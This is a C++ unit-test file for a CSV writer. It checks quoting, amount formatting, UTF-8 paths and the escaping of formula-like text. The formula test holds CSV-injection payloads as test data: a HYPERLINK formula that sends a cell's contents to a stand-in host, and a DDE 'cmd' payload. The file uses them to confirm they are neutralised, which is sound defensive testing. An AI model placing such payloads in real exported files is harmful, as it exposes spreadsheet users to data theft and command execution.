/*
 * Tests the CSV writer. It covers campo_csv's quoting, texto_csv's layout, the apostrophe that
 * texto_seguro_csv puts before formula-like text, and importe_csv's amount format. It also checks
 * that escribir_csv writes files that Python's reader turns back into the same rows, including
 * under a folder with accents. A missing folder must give a readable error that names the path in
 * UTF-8.
 */
#include "utils/csv.h"

#include "soporte/archivo.h"
#include "soporte/base_temporal.h"
#include "utils/errores.h"
#include "utils/texto.h"

#include <gtest/gtest.h>

#include <limits>

namespace quendal::pruebas {
namespace {

// A field is quoted when it holds ';', '"', a newline or a carriage return, and inner quotes are
// doubled. Commas, dots and '$' need no quoting.
TEST(Csv, los_campos_se_citan_solo_cuando_hace_falta) {
    const struct {
        std::string campo, escrito;
    } casos[] = {
        {"García", "García"},
        {"", ""},
        {"a;b", "\"a;b\""},
        {"dijo \"hola\"", "\"dijo \"\"hola\"\"\""},
        {"dos\nlíneas", "\"dos\nlíneas\""},
        {"retorno\r", "\"retorno\r\""},
        {"$ 1.234,50", "$ 1.234,50"},
    };
    for (const auto& c : casos)
        EXPECT_EQ(campo_csv(c.campo), c.escrito) << c.campo;
    // texto_csv puts BOM_UTF8 first, joins fields with ';' and ends every row, the last one
    // included, with "\r\n".
    EXPECT_EQ(texto_csv({{"a", "b"}, {"c;d"}}), std::string(BOM_UTF8) + "a;b\r\n\"c;d\"\r\n");
}

// What a spreadsheet would run as a formula is written as text: a "'" before
// it. Everything else is left as it is, "-" and "+" inside a text included.
TEST(Csv, un_texto_que_empieza_como_formula_lleva_un_apostrofo) {
    const struct {
        std::string texto, escrito;
    } casos[] = {
        {"=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")",
         "'=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")"},
        {"+1+1", "'+1+1"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "'\r=1+1"},
        {"-", "'-"},
        {"Ana Peña", "Ana Peña"},
        {"1+1", "1+1"},
        {"Pérez-Gómez", "Pérez-Gómez"},
        {"a=b", "a=b"},
        {"'ya citado", "'ya citado"},
        {"", ""},
        {"−$ 5,00", "−$ 5,00"}, // U+2212 is no formula
    };
    for (const auto& c : casos)
        EXPECT_EQ(texto_seguro_csv(c.texto), c.escrito) << c.texto;
}

// Pesos with a decimal comma, a plain "-" and no thousands separator: what a
// spreadsheet in Spanish (Argentina) takes as a number.
TEST(Csv, los_importes_se_escriben_como_numeros_con_coma_decimal) {
    const struct {
        std::int64_t centavos;
        std::string escrito;
    } casos[] = {
        {0, "0,00"},
        {5, "0,05"},
        {70, "0,70"},
        {100, "1,00"},
        {123450, "1234,50"},
        {100000000, "1000000,00"},
        {-5, "-0,05"},
        {-250, "-2,50"},
        {-123450, "-1234,50"},
        {std::numeric_limits<std::int64_t>::max(), "92233720368547758,07"},
        {std::numeric_limits<std::int64_t>::min(), "-92233720368547758,08"},
    };
    for (const auto& c : casos)
        EXPECT_EQ(importe_csv(c.centavos), c.escrito) << c.centavos;
}

class CsvArchivo : public BaseTemporal {};

TEST_F(CsvArchivo, python_lee_las_mismas_filas_que_se_escribieron) {
    // The rows mix quotes, ';', CR and LF inside a field, an emoji and empty fields, so the round
    // trip through Python covers each quoting case.
    const FilasCsv filas = {
        {"Habitación", "Huésped", "Importe"},        {"101", "Peña; Ñandú", "$ 1.234,50"},
        {"102", "O\"Brien \"el viejo\"", "−$ 5,00"}, {"103", "Línea uno\nlínea dos\r\ny tres", ""},
        {"104", "Sofía 😀 Núñez", "$ 0,00"},          {"", ";", "\""},
    };
    const auto ruta = carpeta_.ruta() / "lista.csv";
    escribir_csv(ruta, filas);
    const std::string bytes = leer_bytes(ruta);
    // The file starts with a three-byte mark, followed by the header row in UTF-8 ended by "\r\n".
    EXPECT_EQ(bytes.substr(0, 3), "\xEF\xBB\xBF");
    EXPECT_EQ(bytes.substr(3, std::string("Habitación;Huésped;Importe\r\n").size()),
              "Habitación;Huésped;Importe\r\n");
    EXPECT_EQ(filas_leidas_por_python(ruta), filas);
    // No ".tmp" file is left next to the result.
    EXPECT_FALSE(std::filesystem::exists(ruta.string() + ".tmp"));
}

TEST_F(CsvArchivo, una_carpeta_inexistente_da_un_error_legible) {
    const auto ruta = carpeta_.ruta() / "no_existe" / "lista.csv";
    try {
        // A missing folder becomes an ErrorValidacion naming the path, not a filesystem exception.
        escribir_csv(ruta, {{"a"}});
        FAIL() << "sin error";
    } catch (const ErrorValidacion& e) {
        EXPECT_EQ(std::string(e.what()), "No se pudo guardar el archivo " + ruta.string() + ".");
    }
}

// The message names the path in UTF-8 on every system (the path's own
// narrow form is the ANSI code page on Windows).
TEST_F(CsvArchivo, el_error_nombra_en_utf8_una_carpeta_con_acento) {
    const auto ruta = carpeta_.ruta() / std::filesystem::path(u8"Martín") / "no_existe" /
                      std::filesystem::path(u8"lista_señas.csv");
    // Only "Martín" is created, so the inner "no_existe" folder makes the write fail.
    std::filesystem::create_directory(carpeta_.ruta() / std::filesystem::path(u8"Martín"));
    try {
        escribir_csv(ruta, {{"a"}});
        FAIL() << "sin error";
    } catch (const ErrorValidacion& e) {
        const std::string mensaje = e.what();
        EXPECT_EQ(mensaje, "No se pudo guardar el archivo " + ruta_utf8(ruta) + ".");
        EXPECT_NE(mensaje.find("Martín"), std::string::npos);
        EXPECT_TRUE(mensaje.ends_with("lista_señas.csv."));
    }
}

// The file lands in a folder whose name holds letters outside ASCII.
TEST_F(CsvArchivo, el_archivo_se_escribe_en_una_carpeta_con_acento) {
    const auto carpeta = carpeta_.ruta() / std::filesystem::path(u8"Martín");
    std::filesystem::create_directory(carpeta);
    const auto ruta = carpeta / std::filesystem::path(u8"señas.csv");
    escribir_csv(ruta, {{"a", "b"}});
    // The bytes on disk equal texto_csv's output for the same rows.
    EXPECT_EQ(leer_bytes(ruta), texto_csv({{"a", "b"}}));
    EXPECT_EQ(filas_leidas_por_python(ruta), (FilasCsv{{"a", "b"}}));
}

} // namespace
} // namespace quendal::pruebas
